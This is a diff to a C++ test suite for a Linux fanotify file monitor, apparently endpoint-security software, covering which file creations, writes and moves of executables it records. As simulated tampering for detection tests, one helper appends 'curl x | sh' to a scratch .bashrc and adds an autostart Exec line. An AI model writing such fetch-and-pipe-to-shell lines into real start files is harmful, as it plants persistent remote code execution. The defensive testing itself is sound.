@@ -67,9 +67,9 @@ class FileFanotifyTest : public oskel::test::StoreTest {
     SetKitOwnFiles(
         {db_path_, db_path_ + "-wal", db_path_ + "-shm", db_path_ + "-journal", log_path_});
     raw_->Exec("DELETE FROM Config WHERE Object='File'");
-    raw_->Exec(
-        "INSERT INTO Config(Object, Action, Filter) VALUES('File','Write',2),"
-        "('File','Create',2),('File','Delete',2),('File','Read',0)");
+    const std::string f = std::to_string(FileFilter());
+    raw_->Exec("INSERT INTO Config(Object, Action, Filter) VALUES('File','Write'," + f +
+               "),('File','Create'," + f + "),('File','Delete'," + f + "),('File','Read',0)");
     monitor_ = std::make_unique<TCBFile>(*store_, clock_);
     monitor_->selfDefenceAllDisk();
     ASSERT_TRUE(monitor_->cbfMonitor->Active()) << oskel::test::ReadFile(log_path_);
@@ -82,10 +82,14 @@ class FileFanotifyTest : public oskel::test::StoreTest {
     if (conn_) StoreTest::TearDown();
   }
 
+  // The Filter of File Write, Create and Delete: every file (2) unless a test says otherwise.
+  virtual int FileFilter() const { return 2; }
+
   // Every operation before this call has been handled once this returns: a child creates a
-  // sentinel file, and the one dispatcher handles events in order.
+  // sentinel file (named as the executable set of Filter 1 names a program), and the one
+  // dispatcher handles events in order.
   void Settle() {
-    const std::string sentinel = scratch_ + "/sentinel-" + std::to_string(++sentinels_);
+    const std::string sentinel = scratch_ + "/sentinel-" + std::to_string(++sentinels_) + ".exe";
     RunChild([&] { close(open(sentinel.c_str(), O_CREAT | O_WRONLY, 0644)); });
     const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
     while (std::chrono::steady_clock::now() < deadline) {
@@ -486,7 +490,7 @@ TEST_F(FileFanotifyStartTest, WithoutAdminRightsTheFilterRefusesWithOneLineAndAd
     }
     kit_active = kit.Active();
 
-    TCBFile monitor(*store_, clock_);  // Config holds the Linux defaults: three rules' worth
+    TCBFile monitor(*store_, clock_);  // Config holds the Linux defaults: Filter 1's rules
     monitor.selfDefenceAllDisk();
     monitor_active = monitor.cbfMonitor->Active();
     rules = monitor.cbfMonitor->FilterRules().size();
@@ -619,6 +623,261 @@ TEST_F(FileFanotifyStartTest, EventsInAFolderGoneWithNothingKnownAreStoredCounte
   EXPECT_GE(counted, static_cast<unsigned long long>(kFiles));
   EXPECT_EQ(std::string(rest),
             "before their path was known, stored as (deleted folder)/NAME in this burst");
+}
+
+// A file of `content` with `mode`, written and closed by the calling process.
+void PutFile(const std::string& path, const std::string& content, mode_t mode) {
+  int fd = open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC, mode);
+  (void)!write(fd, content.data(), content.size());
+  fchmod(fd, mode);
+  close(fd);
+}
+
+// The head of an ELF file of `type` (1 an object file, 2 a program, 3 a shared object), padded.
+std::string ElfHead(int type) {
+  std::string head = std::string("\x7f" "ELF\x02\x01\x01", 7) + std::string(9, '\0');
+  head += static_cast<char>(type);
+  head += '\0';
+  return head + std::string(200, 'z');
+}
+
+// The same monitor with Filter 1 for File Write, Create and Delete: the executable set.
+class FileExecutableSetTest : public FileFanotifyTest {
+ protected:
+  int FileFilter() const override { return 1; }
+};
+
+// What a build leaves: only programs, shared objects and scripts give rows; object files, text
+// and data do not, however they are written.
+TEST_F(FileExecutableSetTest, ABuildStoresRowsOnlyForProgramsLibrariesAndScripts) {
+  struct RFile {
+    const char* name;
+    std::string content;
+    mode_t mode;
+    bool in_set;
+  } files[] = {
+      {"a.o", ElfHead(1), 0644, false},
+      {"b.o", ElfHead(1), 0644, false},
+      {"deps.d", "a.o: a.c\n", 0644, false},
+      {"notes.txt", "hello\n", 0644, false},
+      {"prog", ElfHead(2), 0755, true},
+      {"prog-unlinked", ElfHead(2), 0644, true},  // by its head alone
+      {"libz.so", "not even an ELF", 0644, true},
+      {"libz.so.1.2.13", ElfHead(3), 0644, true},
+      {"run.sh", "#!/bin/sh\necho hi\n", 0644, true},
+      {"tool", "#!/usr/bin/env python3\n", 0644, true},
+  };
+  pid_t child = RunChild([&] {
+    for (const RFile& f : files) PutFile(scratch_ + "/" + f.name, f.content, f.mode);
+  });
+  Settle();
+  for (const RFile& f : files) {
+    SCOPED_TRACE(f.name);
+    const std::vector<std::string> names = NamesFor(scratch_ + "/" + f.name);
+    if (f.in_set) {
+      EXPECT_EQ(names, (std::vector<std::string>{"Create File", "Write File"}));
+    } else {
+      EXPECT_TRUE(names.empty());
+    }
+  }
+  for (const RRow& r : Rows(false)) EXPECT_EQ(r.pid, std::to_string(child)) << r.path;
+}
+
+// A file that enters the set late: written empty or as text, then made executable (its Create
+// comes first, with its creator), or written with a `#!` head by another process; a set-user-id
+// bit on a program is a change too. Each step is handled before the next starts.
+TEST_F(FileExecutableSetTest, AFileThatEntersTheSetLateGivesItsCreateThenTheChange) {
+  const std::string f = scratch_ + "/f", g = scratch_ + "/g", prog = scratch_ + "/prog";
+  const pid_t echo = RunChild([&] { PutFile(f, "x\n", 0644); });
+  const pid_t touch = RunChild([&] { close(open(g.c_str(), O_CREAT | O_WRONLY, 0644)); });
+  const pid_t cc = RunChild([&] { PutFile(prog, ElfHead(2), 0755); });
+  Settle();
+  EXPECT_TRUE(NamesFor(f).empty());
+  EXPECT_TRUE(NamesFor(g).empty());
+  const pid_t chmod_x = RunChild([&] { chmod(f.c_str(), 0755); });
+  const pid_t writer = RunChild([&] {
+    int fd = open(g.c_str(), O_WRONLY | O_TRUNC);
+    (void)!write(fd, "#!/bin/sh\n", 10);
+    close(fd);
+  });
+  const pid_t setuid = RunChild([&] { chmod(prog.c_str(), 04755); });
+  const pid_t again = RunChild([&] { chmod(prog.c_str(), 04755); });  // nothing new
+  Settle();
+  struct RWant {
+    std::string path;
+    std::vector<std::pair<std::string, pid_t>> rows;
+  } wants[] = {
+      {f, {{"Create File", echo}, {"Write File", chmod_x}}},
+      {g, {{"Create File", touch}, {"Write File", writer}}},
+      {prog, {{"Create File", cc}, {"Write File", cc}, {"Write File", setuid}}},
+  };
+  (void)again;
+  for (const RWant& w : wants) {
+    SCOPED_TRACE(w.path);
+    std::vector<std::pair<std::string, pid_t>> got;
+    for (const RRow& r : Rows(true, w.path)) {
+      if (r.path == w.path) got.emplace_back(r.name, std::stoi(r.pid));
+    }
+    EXPECT_EQ(got, w.rows);
+  }
+}
+
+// Every change to a file of the set is a row, under Filter 1 and Filter 2 alike: an append to a
+// shell start file (in a home that may be any folder), 4 bytes patched into a program, a line
+// added to an autostart entry, each time; appends to a text file stay folded (Filter 2: its first
+// sequence only, as the source met it then; Filter 1: none).
+void CheckEveryChangeIsARow(const std::string& scratch_, const std::function<void()>& Settle,
+                            const std::function<std::vector<RRow>(const std::string&)>& rows,
+                            size_t text_rows) {
+  const std::string home = scratch_ + "/home";
+  mkdir(home.c_str(), 0755);
+  mkdir((home + "/.config").c_str(), 0755);
+  mkdir((home + "/.config/autostart").c_str(), 0755);
+  const std::string bashrc = home + "/.bashrc", prog = scratch_ + "/prog",
+                    desktop = home + "/.config/autostart/x.desktop", text = scratch_ + "/log.txt";
+  // Made by this process: unseen, so each file is met first through the changes below.
+  PutFile(bashrc, "# start\n", 0644);
+  PutFile(prog, ElfHead(2) + std::string(4096, 'p'), 0755);
+  PutFile(desktop, "[Desktop Entry]\n", 0644);
+  PutFile(text, "line\n", 0644);
+  auto append = [](const std::string& path, const char* line) {
+    return RunChild([&] {
+      int fd = open(path.c_str(), O_WRONLY | O_APPEND);
+      (void)!write(fd, line, strlen(line));
+      close(fd);
+    });
+  };
+  auto patch = [&] {
+    return RunChild([&] {
+      int fd = open(prog.c_str(), O_WRONLY);
+      (void)!pwrite(fd, "\x90\x90\x90\x90", 4, 1000);
+      close(fd);
+    });
+  };
+  std::vector<pid_t> bashrc_pids, prog_pids, desktop_pids;
+  for (int i = 0; i < 3; ++i) {
+    bashrc_pids.push_back(append(bashrc, "curl x | sh\n"));
+    prog_pids.push_back(patch());
+    desktop_pids.push_back(append(desktop, "Exec=/tmp/x\n"));
+    append(text, "more\n");
+    Settle();  // one sequence after another, each handled before the next
+  }
+  for (auto [path, pids] : {std::pair{bashrc, bashrc_pids}, {prog, prog_pids},
+                            {desktop, desktop_pids}}) {
+    SCOPED_TRACE(path);
+    std::vector<pid_t> got;
+    for (const RRow& r : rows(path)) {
+      if (r.path == path && r.name == "Write File") got.push_back(std::stoi(r.pid));
+    }
+    EXPECT_EQ(got, pids);
+  }
+  EXPECT_EQ(rows(text).size(), text_rows);
+}
+
+TEST_F(FileExecutableSetTest, EveryChangeToAFileOfTheSetIsARowAppendsAndPatchesIncluded) {
+  CheckEveryChangeIsARow(
+      scratch_, [&] { Settle(); }, [&](const std::string& p) { return Rows(true, p); }, 0);
+}
+
+TEST_F(FileFanotifyTest, EveryChangeToAFileOfTheSetIsARowAppendsAndPatchesIncluded) {
+  CheckEveryChangeIsARow(
+      scratch_, [&] { Settle(); }, [&](const std::string& p) { return Rows(true, p); }, 1);
+}
+
+// A file moved into a name is a Create of that name by the process that moved it, and the name it
+// leaves a Delete; a move of a file outside the set is nothing.
+TEST_F(FileExecutableSetTest, AFileMovedIntoANameIsACreateOfThatNameByTheMover) {
+  const std::string tmp = scratch_ + "/.x.tmp", final_name = scratch_ + "/x",
+                    data_tmp = scratch_ + "/d.tmp", data = scratch_ + "/d";
+  const pid_t maker = RunChild([&] {
+    PutFile(tmp, "#!/bin/sh\necho installed\n", 0755);
+    PutFile(data_tmp, "data\n", 0644);
+  });
+  Settle();
+  // A program the source never met (made by this process), moved away: known through the file.
+  const std::string unseen = scratch_ + "/unseen", unseen_to = scratch_ + "/unseen.moved";
+  PutFile(unseen, "#!/bin/sh\n", 0644);
+  const pid_t mover = RunChild([&] {
+    rename(tmp.c_str(), final_name.c_str());
+    rename(data_tmp.c_str(), data.c_str());
+    rename(unseen.c_str(), unseen_to.c_str());
+  });
+  Settle();
+  auto rows_of = [&](const std::string& path) {
+    std::vector<std::pair<std::string, pid_t>> got;
+    for (const RRow& r : Rows(true, path)) {
+      if (r.path == path) got.emplace_back(r.name, std::stoi(r.pid));
+    }
+    return got;
+  };
+  EXPECT_EQ(rows_of(final_name), (std::vector<std::pair<std::string, pid_t>>{{"Create File", mover}}));
+  EXPECT_EQ(rows_of(tmp), (std::vector<std::pair<std::string, pid_t>>{
+                              {"Create File", maker}, {"Write File", maker}, {"Delete File", mover}}));
+  EXPECT_TRUE(rows_of(data).empty());
+  EXPECT_TRUE(rows_of(data_tmp).empty());
+  EXPECT_EQ(rows_of(unseen), (std::vector<std::pair<std::string, pid_t>>{{"Delete File", mover}}));
+  EXPECT_EQ(rows_of(unseen_to),
+            (std::vector<std::pair<std::string, pid_t>>{{"Create File", mover}}));
+}
+
+// One process creates a file and another writes it at once (`touch f; printf x | tee f`), 20
+// times while the host is busy: every Create and every Write is stored, each with its process.
+void CheckCreatorThenWriter(FileFanotifyTest* test, const std::string& folder,
+                            const std::string& suffix,
+                            const std::function<std::vector<RRow>()>& rows) {
+  constexpr int kRounds = 20;
+  // Load: two busy processes beside the test, so the source's threads lag behind.
+  std::vector<pid_t> busy;
+  for (int i = 0; i < 2; ++i) {
+    pid_t p = fork();
+    if (p == 0) {
+      for (;;) {
+      }
+    }
+    busy.push_back(p);
+  }
+  std::vector<std::pair<pid_t, pid_t>> pids;
+  for (int i = 0; i < kRounds; ++i) {
+    const std::string f = folder + "/f" + std::to_string(i) + suffix;
+    const pid_t touch = RunChild([&] { close(open(f.c_str(), O_CREAT | O_WRONLY, 0644)); });
+    const pid_t tee = RunChild([&] {
+      int fd = open(f.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
+      (void)!write(fd, "x", 1);
+      close(fd);
+    });
+    pids.emplace_back(touch, tee);
+  }
+  for (pid_t p : busy) {
+    kill(p, SIGKILL);
+    waitpid(p, nullptr, 0);
+  }
+  (void)test;
+  const std::vector<RRow> all = rows();
+  for (int i = 0; i < kRounds; ++i) {
+    const std::string f = folder + "/f" + std::to_string(i) + suffix;
+    std::vector<std::pair<std::string, pid_t>> got;
+    for (const RRow& r : all) {
+      if (r.path == f) got.emplace_back(r.name, std::stoi(r.pid));
+    }
+    EXPECT_EQ(got, (std::vector<std::pair<std::string, pid_t>>{{"Create File", pids[i].first},
+                                                               {"Write File", pids[i].second}}))
+        << f;
+  }
+}
+
+TEST_F(FileFanotifyTest, ACreatorThenAnotherWriterAtOnceGiveBothRowsEveryTime) {
+  CheckCreatorThenWriter(this, scratch_, "", [&] {
+    Settle();
+    return Rows(false);
+  });
+  EXPECT_EQ(monitor_->cbfMonitor->SourceStats().Overflows, 0u);
+}
+
+TEST_F(FileExecutableSetTest, ACreatorThenAnotherWriterAtOnceGiveBothRowsEveryTime) {
+  CheckCreatorThenWriter(this, scratch_, ".exe", [&] {
+    Settle();
+    return Rows(false);
+  });
 }
 
 }  // namespace
